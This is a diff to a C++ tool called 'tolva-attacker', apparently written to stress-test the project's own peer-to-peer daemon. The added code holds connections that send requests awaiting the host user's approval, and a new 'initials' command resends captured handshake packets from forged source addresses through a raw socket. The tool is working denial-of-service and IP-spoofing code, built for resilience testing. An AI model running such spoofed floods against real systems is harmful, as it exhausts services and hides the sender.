@@ -2,8 +2,9 @@
 // with connections and silent streams, holds as many silent connections as it may from one
 // address, forges path probes from another peer's address, sends punch records that ask the
 // daemon to probe addresses of the attacker's choosing, opens file-system streams that announce
-// large payloads and never send them, sends one request body of its choosing, or serves a daemon
-// that dials it replies nested too deep, a folder of endless links or an endless listing.
+// large payloads and never send them, sends one request body of its choosing, serves a daemon
+// that dials it replies nested too deep, a folder of endless links or an endless listing, or sends
+// first Initials from forged source addresses.
 #include <netinet/ip.h>
 #include <netinet/udp.h>
 #include <sys/socket.h>
@@ -64,13 +65,15 @@ struct Args {
   bool auth = false;
   std::uint64_t count = 100000;
   std::size_t size = 1000;
+  bool ask = false;
+  int certs = 0;  // 0: a fresh certificate for every connection
 };
 
 int usage() {
   std::cerr
       << "usage: tolva-attacker flood IP:PORT [--conns N] [--streams N] [--hold SECS]\n"
          "       tolva-attacker hold IP:PORT [--from IP] [--conns N] [--hold SECS]"
-         " [--pause MS] [--auth 1]\n"
+         " [--pause MS] [--auth 1] [--ask 1] [--certs N]\n"
          "       tolva-attacker hijack IP:PORT --spoof IP:PORT [--hold SECS]\n"
          "       tolva-attacker punch IP:PORT --port0 P [--addrs N] [--records N]"
          " [--hold SECS]\n"
@@ -78,7 +81,9 @@ int usage() {
          "       tolva-attacker record IP:PORT --body TEXT\n"
          "       tolva-attacker serve IP:PORT [--deep LEVELS] [--hold SECS]\n"
          "       tolva-attacker serve-links IP:PORT [--count N] [--size BYTES] [--hold SECS]\n"
-         "       tolva-attacker serve-list IP:PORT [--count N] [--hold SECS]\n";
+         "       tolva-attacker serve-list IP:PORT [--count N] [--hold SECS]\n"
+         "       tolva-attacker initials IP:PORT --spoof IP:PORT [--addrs N] [--pause MS]"
+         " [--hold SECS]\n";
   return 2;
 }
 
@@ -124,6 +129,10 @@ std::optional<Args> parse_args(int argc, char** argv) {
         a.count = std::stoull(value);
       } else if (key == "--size") {
         a.size = std::stoul(value);
+      } else if (key == "--ask") {
+        a.ask = value == "1";
+      } else if (key == "--certs") {
+        a.certs = std::stoi(value);
       } else {
         return std::nullopt;
       }
@@ -239,6 +248,7 @@ struct HoldCounts {
   int refused = 0;
   int closed = 0;
   int challenged = 0;  // with --auth: challenges read and left unanswered
+  int asked = 0;       // with --ask: requests sent that wait for the host's user
 };
 
 // Opens an `auth` stream and reads the daemon's challenge, to answer it never.
@@ -254,17 +264,33 @@ asio::awaitable<std::optional<Stream>> take_challenge(const Connection& conn) {
   co_return std::move(*stream);
 }
 
-// One of the held connections, each of a fresh certificate, that says nothing after its Hello;
-// opened again at once whenever the daemon closes or refuses it, until `end`.
+// A request that the host's user has to allow; it waits for the answer, never read.
+asio::awaitable<std::optional<Stream>> ask_host(const Connection& conn) {
+  auto stream = co_await open_stream(conn);
+  if (!stream) co_return std::nullopt;
+  const vq::msg::Req request{vq::msg::req::List{"/"}};
+  if (!co_await vq::msg::write_msg(*stream, request)) co_return std::nullopt;
+  co_return std::move(*stream);
+}
+
+// One of the held connections, each of a fresh certificate (or of `shared` when given), that says
+// nothing after its Hello; opened again at once whenever the daemon closes or refuses it, until
+// `end`.
 asio::awaitable<void> hold_one(const Args& args, Endpoint endpoint,
                                std::chrono::steady_clock::time_point end,
-                               std::shared_ptr<HoldCounts> counts) {
+                               std::shared_ptr<HoldCounts> counts,
+                               std::shared_ptr<const Identity> shared) {
   using namespace vq::aio::race_operators;
   bool first = true;
   while (std::chrono::steady_clock::now() < end) {
-    auto identity = generate_identity();
+    auto identity = shared ? vq::Result<Identity>(*shared) : generate_identity();
     if (!identity) co_return;
+    std::optional<Stream> asked;
     auto conn = co_await connect_stranger(endpoint, *identity, args.target);
+    if (conn && args.ask) {
+      asked = co_await ask_host(*conn);
+      if (asked) ++counts->asked;
+    }
     if (first) {
       first = false;
       if (++counts->tried == args.conns) {
@@ -305,9 +331,16 @@ asio::awaitable<int> hold(const Args& args, Endpoint endpoint) {
   auto ex = co_await asio::this_coro::executor;
   auto counts = std::make_shared<HoldCounts>();
   const auto end = std::chrono::steady_clock::now() + std::chrono::seconds(args.hold);
+  std::vector<std::shared_ptr<const Identity>> certs;
+  for (int i = 0; i < args.certs; ++i) {
+    auto identity = generate_identity();
+    if (!identity) co_return 1;
+    certs.push_back(std::make_shared<const Identity>(std::move(*identity)));
+  }
   int done = 0;
   for (int i = 0; i < args.conns; ++i) {
-    asio::co_spawn(ex, hold_one(args, endpoint, end, counts),
+    auto shared = certs.empty() ? nullptr : certs[static_cast<std::size_t>(i) % certs.size()];
+    asio::co_spawn(ex, hold_one(args, endpoint, end, counts, std::move(shared)),
                    [&done](std::exception_ptr) { ++done; });
   }
   asio::steady_timer tick(ex);
@@ -318,7 +351,8 @@ asio::awaitable<int> hold(const Args& args, Endpoint endpoint) {
   print_line({{"opened", counts->opened},
               {"refused", counts->refused},
               {"closed", counts->closed},
-              {"challenged", counts->challenged}});
+              {"challenged", counts->challenged},
+              {"asked", counts->asked}});
   co_return 0;
 }
 
@@ -394,6 +428,52 @@ asio::awaitable<int> hijack(const Args& args, Endpoint endpoint) {
   }
   close(raw);
   print_line({{"sent", sent}, {"open", !conn->close_reason()}});
+  co_return 0;
+}
+
+// First Initials of real dials, each sent once more from a forged address: a sender that never
+// sees the daemon's answers. Each is caught on a socket of ours that never answers, so that every
+// one carries IDs of its own.
+asio::awaitable<int> forged_initials(const Args& args, Endpoint endpoint) {
+  using namespace vq::aio::race_operators;
+  auto ex = co_await asio::this_coro::executor;
+  auto identity = generate_identity();
+  if (!identity) co_return 1;
+  auto config = client_config_any(*identity, kPeerAlpn, transport_config());
+  if (!config) co_return 1;
+  udp::socket sink(ex, udp::endpoint(asio::ip::make_address_v4("127.0.0.1"), 0));
+  const udp::endpoint sink_addr = sink.local_endpoint();
+  const int raw = socket(AF_INET, SOCK_RAW, IPPROTO_RAW);
+  if (raw < 0 || !args.target.address().is_v4()) {
+    print_line({{"error", "raw socket, or the target is not an IPv4 address"}});
+    co_return 1;
+  }
+  const std::uint32_t first = args.spoof->address().to_v4().to_uint();
+  std::vector<std::uint8_t> buf(2048);
+  int sent = 0;
+  std::uint64_t bytes = 0;
+  const auto end = std::chrono::steady_clock::now() + std::chrono::seconds(args.hold);
+  while (std::chrono::steady_clock::now() < end) {
+    udp::endpoint from;
+    // The dial is abandoned as soon as its first datagram is caught.
+    auto caught = co_await (
+        endpoint.connect(sink_addr, *config) ||
+        sink.async_receive_from(asio::buffer(buf), from, asio::as_tuple(asio::use_awaitable)));
+    if (caught.index() != 1) continue;
+    auto [ec, n] = std::get<1>(caught);
+    if (ec) continue;
+    const auto i = static_cast<std::uint32_t>(sent % std::max(args.addrs, 1));
+    const udp::endpoint forged(asio::ip::address_v4(first + i),
+                               static_cast<std::uint16_t>(args.spoof->port() + sent % 1000));
+    if (send_spoofed(raw, forged, args.target, std::span<const std::uint8_t>(buf.data(), n))) {
+      ++sent;
+      bytes += n;
+      if (sent == 1) print_line({{"forging", true}});
+    }
+    co_await vq::aio::sleep_for(std::chrono::milliseconds(args.pause_ms));
+  }
+  close(raw);
+  print_line({{"sent", sent}, {"bytes", bytes}});
   co_return 0;
 }
 
@@ -648,6 +728,9 @@ int main(int argc, char** argv) {
     if (args->command == "flood") co_return co_await flood(*args, *endpoint);
     if (args->command == "hold") co_return co_await hold(*args, *endpoint);
     if (args->command == "hijack" && args->spoof) co_return co_await hijack(*args, *endpoint);
+    if (args->command == "initials" && args->spoof) {
+      co_return co_await forged_initials(*args, *endpoint);
+    }
     if (args->command == "punch" && args->port0 != 0) co_return co_await punch(*args, *endpoint);
     if (args->command == "fsflood") co_return co_await fs_flood(*args, *endpoint);
     if (args->command == "record") co_return co_await record(*args, *endpoint);
